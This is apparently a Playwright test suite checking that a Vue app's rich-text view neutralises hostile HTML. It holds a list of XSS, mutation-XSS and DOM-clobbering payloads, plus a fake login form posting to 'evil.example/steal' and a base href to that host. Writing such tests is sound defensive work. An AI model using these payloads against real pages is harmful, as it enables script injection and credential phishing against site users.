/*
 * Server HTML through the rich-text view, judged in Chromium: hostile fragments run nothing and
 * change nothing outside the view; a positive control renders each fragment WITHOUT sanitising
 * (served as part of the page, as a reflected fragment would be) and must trip the same
 * detector, so a quiet detector cannot pass for a safe view.
 *
 * Vectors and where they come from:
 * - OWASP XSS Filter Evasion Cheat Sheet: plain <script>, <script src=data:>, <img onerror>,
 *   <IMG SRC=/ onerror=alert(String.fromCharCode(88,83,83))>, javascript: links (mixed case,
 *   leading blank, embedded tab, decimal character references), <iframe src=javascript:>,
 *   <BASE HREF>, <META HTTP-EQUIV="refresh">, <svg onload>.
 * - PortSwigger XSS cheat sheet: events that fire without a user (<details open ontoggle>,
 *   <input autofocus onfocus>, <video><source onerror>, <svg><animate onbegin>), <svg><script>,
 *   <svg><a xlink:href=javascript:>.
 * - HTML5 Security Cheatsheet (html5sec.org): <iframe srcdoc> with a script.
 * - Mutation XSS classes from the DOMPurify test suite and its advisories: the <noscript> title
 *   breakout (Masato Kinugawa), the <svg></p><style> namespace confusion (Gareth Heyes), and the
 *   <math><mtext><table><mglyph><style> confusion (Michał Bentkowski, DOMPurify 2.0.0) in the
 *   short form, whose control needs a parse/serialise round trip (that is how it fires: the
 *   sanitiser's parse, then the page's), and in the original comment-in-title form, which this
 *   Chromium no longer turns into script even unsanitised: it runs without a control and is
 *   judged by the markup left in the view.
 * - DOM clobbering (DOMPurify SANITIZE_DOM / SANITIZE_NAMED_PROPS docs; PortSwigger research):
 *   <img name=getElementById>, <form id=x>, <a id=…>.
 * - App policy: a <style> that restyles the page, a <form> with a password field (a fake login),
 *   and a fixed full-screen overlay (UI redressing) that must stay inside the view's box.
 */
import { test, expect, type Page } from '@playwright/test'
import { mkdtempSync, readFileSync, existsSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { extname, join, resolve } from 'node:path'
import { fileURLToPath } from 'node:url'

const ORIGIN = 'http://harness.test'
const ROOT = fileURLToPath(new URL('..', import.meta.url))
const LINE = 'http://127.0.0.1:9/api'
let outDir = ''

// Built here, for this test only: the harness never enters the app's bundle.
test.beforeAll(async () => {
  test.setTimeout(120_000)
  outDir = mkdtempSync(join(tmpdir(), 'vy-rich-text-harness-'))
  const [{ build }, { default: vue }, { rpxPlugin }] = await Promise.all([import('vite'), import('@vitejs/plugin-vue'), import('../scripts/rpx.ts')])
  await build({
    configFile: false,
    root: resolve(ROOT, 'e2e/fixtures'),
    base: './',
    logLevel: 'warn',
    plugins: [vue()],
    resolve: { alias: { '@': resolve(ROOT, 'src'), '@config': resolve(ROOT, 'config') } },
    define: { __VUE_OPTIONS_API__: 'false', __VUE_PROD_DEVTOOLS__: 'false', __VUE_PROD_HYDRATION_MISMATCH_DETAILS__: 'false' },
    css: { postcss: { plugins: [rpxPlugin()] } },
    build: { outDir, emptyOutDir: true, target: 'es2020', rollupOptions: { input: resolve(ROOT, 'e2e/fixtures/rich-text-harness.html') } },
  })
})

test.afterAll(() => {
  if (outDir) rmSync(outDir, { recursive: true, force: true })
})

const TYPES: Record<string, string> = { '.html': 'text/html', '.js': 'text/javascript', '.css': 'text/css', '.png': 'image/png' }
// 1×1 transparent PNG for pictures the samples load from the "line".
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg==', 'base64')

interface Harness {
  page: Page
  dialogs: string[]
}

async function open(page: Page, control?: string): Promise<Harness> {
  const dialogs: string[] = []
  page.on('dialog', (d) => {
    dialogs.push(d.message())
    void d.dismiss()
  })
  await page.route(`${ORIGIN}/**`, (route) => {
    const path = new URL(route.request().url()).pathname
    const file = join(outDir, path === '/' ? 'rich-text-harness.html' : path)
    if (!file.startsWith(outDir) || !existsSync(file) || path.endsWith('/')) return route.fulfill({ status: 404, body: 'not found' })
    let body: string | Buffer = readFileSync(file)
    if (control !== undefined && file.endsWith('rich-text-harness.html')) {
      body = body.toString('utf8').replace('<head>', '<head><script>window.__hit = 0</script>').replace('<div id="raw"></div>', `<div id="raw">${control}</div>`)
    }
    return route.fulfill({ status: 200, contentType: TYPES[extname(file)] ?? 'application/octet-stream', body })
  })
  await page.route('http://127.0.0.1:9/**', (route) => route.fulfill({ status: 200, contentType: 'image/png', body: PNG }))
  await page.goto(`${ORIGIN}/rich-text-harness.html`)
  if (control === undefined) await page.waitForFunction(() => typeof window.__render === 'function')
  return { page, dialogs }
}

type Mode = 'safe' | 'roundtrip' | 'news'
const render = (h: Harness, html: string, mode: Mode, extra: { tagStyle?: Record<string, string>; base?: string; title?: string } = {}) =>
  h.page.evaluate(([html, o]) => window.__render(html, o), [html, { mode, ...extra }] as const)

/** Clicks every link in the view (`#safe`) or in the unsanitised control (`#raw`), as a user would. */
async function clickLinks(h: Harness, root: '#safe' | '#raw'): Promise<void> {
  const links = h.page.locator(`${root} a`)
  const n = await links.count()
  for (let i = 0; i < n; i++) {
    const link = links.nth(i)
    try {
      await link.click({ timeout: 1500 })
    } catch {
      await link.evaluate((a) => (a as HTMLElement).click?.())
    }
  }
}

// ---- detectors: each reads one way a fragment could have done something ----
type Detector = 'script' | 'style' | 'password' | 'base' | 'refresh' | 'clobber-document' | 'clobber-window' | 'overlay'

async function tripped(h: Harness, d: Detector, arg?: string): Promise<boolean> {
  const page = h.page
  switch (d) {
    case 'script':
      return (await page.evaluate(() => window.__hit)) > 0 || h.dialogs.length > 0
    case 'style':
      return page.evaluate(() => getComputedStyle(document.getElementById('probe')!).color !== 'rgb(1, 2, 3)' || getComputedStyle(document.body).backgroundColor !== 'rgb(18, 10, 36)')
    case 'password':
      return page.evaluate(() => document.querySelector('input[type=password]') !== null)
    case 'base':
      return page.evaluate((origin) => !document.baseURI.startsWith(origin), ORIGIN)
    case 'refresh':
      return !page.url().startsWith(`${ORIGIN}/rich-text-harness.html`)
    case 'clobber-document':
      return page.evaluate(() => document.getElementById !== Document.prototype.getElementById)
    case 'clobber-window':
      return page.evaluate((name) => (window as unknown as Record<string, unknown>)[name!] instanceof Element, arg)
    case 'overlay':
      return page.evaluate(() => {
        const probe = document.getElementById('probe')!.getBoundingClientRect()
        const hit = document.elementFromPoint(probe.left + 5, probe.top + probe.height / 2)
        return hit !== document.getElementById('probe')
      })
  }
}

interface Vector {
  name: string
  html: string
  detect: Detector
  arg?: string
  click?: boolean
  /** How the unsanitised control gets in: served with the page, or through a parse/serialise round trip. */
  control?: 'served' | 'roundtrip' | 'none'
}

const VECTORS: Vector[] = [
  { name: 'script tag', html: '<p>前</p><script>window.__hit++</script><p>后</p>', detect: 'script' },
  { name: 'script with a data: source', html: '<SCRIPT SRC="data:text/javascript,window.__hit++"></SCRIPT>', detect: 'script' },
  { name: 'img onerror', html: '<img src=x onerror="window.__hit++">', detect: 'script' },
  { name: 'IMG SRC=/ onerror with alert', html: '<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>', detect: 'script' },
  { name: 'javascript: link (clicked)', html: '<a href="javascript:window.__hit++">点我</a>', detect: 'script', click: true },
  { name: 'javascript: link, mixed case and leading blank (clicked)', html: '<a href=" JaVaScRiPt:window.__hit++">点我</a>', detect: 'script', click: true },
  { name: 'javascript: link with an embedded tab (clicked)', html: '<a href="jav&#x09;ascript:window.__hit++">点我</a>', detect: 'script', click: true },
  {
    name: 'javascript: link as decimal character references (clicked)',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__hit++">点我</a>',
    detect: 'script',
    click: true,
  },
  { name: 'svg with a script', html: '<svg><script>window.__hit++</script></svg>', detect: 'script' },
  { name: 'svg onload', html: '<svg onload="window.__hit++"></svg>', detect: 'script' },
  { name: 'svg animate onbegin', html: '<svg><animate onbegin="window.__hit++" attributeName="x" dur="1s"></animate></svg>', detect: 'script' },
  {
    name: 'svg link to javascript: (clicked)',
    html: '<svg width="120" height="40"><a xlink:href="javascript:window.__hit++" href="javascript:window.__hit++"><text x="10" y="25" fill="red">点我</text></a></svg>',
    detect: 'script',
    click: true,
  },
  { name: 'iframe srcdoc with a script', html: '<iframe srcdoc="<script>parent.__hit++</script>"></iframe>', detect: 'script' },
  { name: 'iframe with a javascript: source', html: '<iframe src="javascript:parent.__hit++"></iframe>', detect: 'script' },
  { name: 'details open ontoggle', html: '<details open ontoggle="window.__hit++"><summary>s</summary>t</details>', detect: 'script' },
  { name: 'input autofocus onfocus', html: '<input autofocus onfocus="window.__hit++">', detect: 'script' },
  { name: 'video source onerror', html: '<video><source onerror="window.__hit++"></video>', detect: 'script' },
  { name: 'mXSS: noscript title breakout', html: '<noscript><p title="</noscript><img src=x onerror=window.__hit++>"></noscript>', detect: 'script' },
  { name: 'mXSS: svg </p><style> namespace confusion', html: '<svg></p><style><a id="</style><img src=1 onerror=window.__hit++>">', detect: 'script' },
  { name: 'mXSS: math mtext table mglyph style', html: '<math><mtext><table><mglyph><style><img src=x onerror=window.__hit++>', detect: 'script', control: 'roundtrip' },
  {
    name: 'mXSS: math mglyph style with a comment in a title',
    html: '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=window.__hit++&gt;">',
    detect: 'script',
    control: 'none',
  },
  { name: 'style that restyles the page', html: '<style>#probe{color:rgb(250,0,0)!important}body{background:red!important}</style><p>正文</p>', detect: 'style' },
  {
    name: 'form with a password field',
    html: '<form action="https://evil.example/steal" method="post"><p>请重新登录</p><input type="password" name="pw"><button>确定</button></form>',
    detect: 'password',
  },
  { name: 'base href', html: '<base href="https://evil.example/"><p>x</p>', detect: 'base' },
  { name: 'meta refresh', html: `<meta http-equiv="refresh" content="0;url=${ORIGIN}/refreshed">`, detect: 'refresh' },
  { name: 'DOM clobbering: img name=getElementById', html: '<img name="getElementById" src="data:image/png;base64,iVBORw0KGgo=">', detect: 'clobber-document' },
  { name: 'DOM clobbering: form id=x', html: '<form id="x"></form>', detect: 'clobber-window', arg: 'x' },
  { name: 'DOM clobbering: a id', html: '<a id="vyConfig" href="https://a.example">a</a>', detect: 'clobber-window', arg: 'vyConfig' },
  {
    name: 'fixed overlay over the app',
    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#000">请重新登录</div>',
    detect: 'overlay',
  },
]

const FORBIDDEN = 'script, iframe, frame, object, embed, meta, base, link, style, form, input, button, textarea, select, noscript, svg, math, template'

/** What the rendered view holds that it should not, by the markup itself. */
function leftovers(page: Page): Promise<string[]> {
  return page.evaluate((forbidden) => {
    const root = document.getElementById('safe')!
    const found: string[] = []
    for (const el of root.querySelectorAll(forbidden)) found.push(`<${el.localName}>`)
    for (const el of root.querySelectorAll('*')) {
      for (const a of Array.from(el.attributes)) {
        const v = a.value.replace(/[\u0000-\u0020]/g, '').toLowerCase()
        if (a.name.startsWith('on')) found.push(`${el.localName}[${a.name}]`)
        if (/^(javascript|vbscript):/.test(v)) found.push(`${el.localName}[${a.name}=${a.value}]`)
        if (v.startsWith('data:') && !(el.localName === 'img' && a.name === 'src' && v.startsWith('data:image/'))) found.push(`${el.localName}[${a.name}] data`)
        if ((a.name === 'id' || a.name === 'name') && !a.value.startsWith('user-content-')) found.push(`${el.localName}[${a.name}=${a.value}]`)
      }
    }
    return found
  }, FORBIDDEN)
}

const SETTLE_MS = 700

test.describe('hostile fragments through rich-text', () => {
  for (const v of VECTORS) {
    if (v.control !== 'none') {
      test(`control: unsanitised, ${v.name} is detected`, async ({ page }) => {
        const roundTrip = v.control === 'roundtrip'
        const h = await open(page, roundTrip ? undefined : v.html)
        if (roundTrip) await render(h, v.html, 'roundtrip')
        if (v.click) await clickLinks(h, '#raw')
        await expect.poll(() => tripped(h, v.detect, v.arg), { timeout: 4000 }).toBe(true)
      })
    }

    for (const mode of ['safe', 'news'] as const) {
      test(`${mode}: ${v.name} does nothing`, async ({ page }) => {
        const h = await open(page)
        await render(h, v.html, mode, { tagStyle: { p: 'margin:0', img: 'max-width:100%' }, base: LINE, title: '标题' })
        if (v.click) await clickLinks(h, '#safe')
        await page.waitForTimeout(SETTLE_MS)
        expect(await tripped(h, v.detect, v.arg)).toBe(false)
        expect(await page.evaluate(() => window.__hit)).toBe(0)
        expect(h.dialogs).toEqual([])
        expect(await leftovers(page)).toEqual([])
        expect(page.url()).toBe(`${ORIGIN}/rich-text-harness.html`)
        expect(await page.evaluate(() => window.__opened)).toEqual([])
      })
    }
  }
})

test.describe('ordinary rich text survives', () => {
  const ARTICLE =
    '<h2>澜映大会</h2><p>导语</p><p style="color: rgb(0, 128, 0); text-align: center">绿字居中</p>' +
    '<p><img src="/files/article1.png" width="600" style="width:600px"></p>' +
    '<table border="1"><tbody><tr><th>环节</th><th>用时</th></tr><tr><td>粗剪</td><td>4 小时</td></tr></tbody></table>' +
    '<ul><li>一</li><li>二</li></ul><ol><li>甲</li></ol><h3>小标题</h3><p><b>粗</b><strong>强</strong><em>斜</em><br>换行</p>' +
    '<font color="#ff0000" size="5">红字</font><p><img src="data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNkYPhfDwAChwGA60e6kgAAAABJRU5ErkJggg=="></p>' +
    '<p><a href="https://news.example/full?id=1" target="_self">全文</a> <a href="vbscript:msgbox(1)">v</a> <a href="data:text/html,x">d</a></p>'

  test('tables, lists, headings, fonts, pictures and inline styles are kept', async ({ page }) => {
    const h = await open(page)
    await render(h, ARTICLE, 'safe', { tagStyle: { p: 'margin:0 0 12px;color:rgb(1, 1, 1)', th: 'padding:4px' }, base: LINE })
    const got = await page.evaluate(() => {
      const root = document.getElementById('safe')!
      const q = (s: string) => root.querySelectorAll(s).length
      const green = root.querySelectorAll('p')[1] as HTMLElement
      const imgs = Array.from(root.querySelectorAll('img'))
      return {
        counts: { h2: q('h2'), h3: q('h3'), table: q('table'), th: q('th'), td: q('td'), li: q('li'), b: q('b'), strong: q('strong'), em: q('em'), br: q('br'), font: q('font[color][size]') },
        green: [getComputedStyle(green).color, getComputedStyle(green).textAlign, green.style.marginBottom],
        plainParagraph: getComputedStyle(root.querySelector('p')!).color,
        pictures: imgs.map((i) => i.getAttribute('src')),
        links: Array.from(root.querySelectorAll('a')).map((a) => [a.getAttribute('href'), a.target, a.rel]),
      }
    })
    expect(got.counts).toEqual({ h2: 1, h3: 1, table: 1, th: 2, td: 2, li: 3, b: 1, strong: 1, em: 1, br: 1, font: 1 })
    expect(got.green).toEqual(['rgb(0, 128, 0)', 'center', '12px'])
    expect(got.plainParagraph).toBe('rgb(1, 1, 1)')
    expect(got.pictures).toEqual([`${LINE}/files/article1.png`, expect.stringMatching(/^data:image\/png;base64,iVBOR/)])
    await expect.poll(() => page.evaluate(() => Array.from(document.querySelectorAll('#safe img')).every((i) => (i as HTMLImageElement).naturalWidth > 0))).toBe(true)
    expect(got.links).toEqual([
      ['https://news.example/full?id=1', '_blank', 'noopener noreferrer nofollow'],
      [null, '_blank', 'noopener noreferrer nofollow'],
      [null, '_blank', 'noopener noreferrer nofollow'],
    ])
  })

  test('a picture without alt is marked decorative; one with alt keeps it', async ({ page }) => {
    const h = await open(page)
    await render(h, '<p><img src="/files/a.png"><img src="/files/b.png" alt="剧照"><img src="/files/c.png" alt=""></p>', 'safe', { base: LINE })
    const alts = await page.evaluate(() => Array.from(document.querySelectorAll('#safe img')).map((i) => i.getAttribute('alt')))
    expect(alts).toEqual(['', '剧照', ''])
  })

  test('a web link opens in the system browser; the view itself never moves', async ({ page }) => {
    const h = await open(page)
    await render(h, ARTICLE, 'safe', { base: LINE })
    await page.getByText('全文').click()
    await page.getByText('v', { exact: true }).click()
    expect(await page.evaluate(() => window.__opened)).toEqual(['https://news.example/full?id=1'])
    expect(page.url()).toBe(`${ORIGIN}/rich-text-harness.html`)
  })

  test('news mode: the repeated title goes once, pictures fit and load from the line', async ({ page }) => {
    const h = await open(page)
    await render(h, ARTICLE, 'news', { base: LINE, title: '澜映大会' })
    const got = await page.evaluate(() => {
      const root = document.querySelector('#safe .vy-rich-text')!
      const img = root.querySelector('img')!
      return { h2: root.querySelectorAll('h2').length, first: root.firstElementChild?.textContent, src: img.getAttribute('src'), width: img.getAttribute('width'), style: img.getAttribute('style'), shown: img.getBoundingClientRect().width }
    })
    expect(got).toMatchObject({ h2: 0, first: '导语', src: `${LINE}/files/article1.png`, width: null, style: null })
    expect(got.shown).toBeLessThanOrEqual(375)
  })

  // The test and prod profiles run on the relative proxy prefix until a line check succeeds;
  // the clean-up and the view each joined it, so pictures asked for /proxy-api/proxy-api/….
  for (const [name, base, expected] of [
    ['a relative line', '/proxy-api', `${ORIGIN}/proxy-api/files/article1.png`],
    ['a relative line with a trailing slash', '/proxy-api/', `${ORIGIN}/proxy-api/files/article1.png`],
    ['an absolute line', LINE, `${LINE}/files/article1.png`],
  ] as const) {
    test(`news mode on ${name}: a relative picture gets the line once and loads`, async ({ page }) => {
      const h = await open(page)
      await page.route(`${ORIGIN}/proxy-api/**`, (route) => route.fulfill({ status: 200, contentType: 'image/png', body: PNG }))
      const asked: string[] = []
      page.on('request', (r) => void (r.resourceType() === 'image' && asked.push(r.url())))
      await render(h, '<p><img src="/files/article1.png"></p><p><img src="files/article1.png"></p>', 'news', { base, title: 'x' })
      const img = page.locator('#safe img')
      await expect(img).toHaveCount(2)
      await expect.poll(() => img.evaluateAll((all) => all.map((i) => (i as HTMLImageElement).src))).toEqual([expected, expected])
      await expect.poll(() => img.evaluateAll((all) => all.every((i) => (i as HTMLImageElement).naturalWidth > 0))).toBe(true)
      expect(asked.filter((u) => u.includes('proxy-api/proxy-api') || u.includes('/api/api/'))).toEqual([])
    })
  }
})
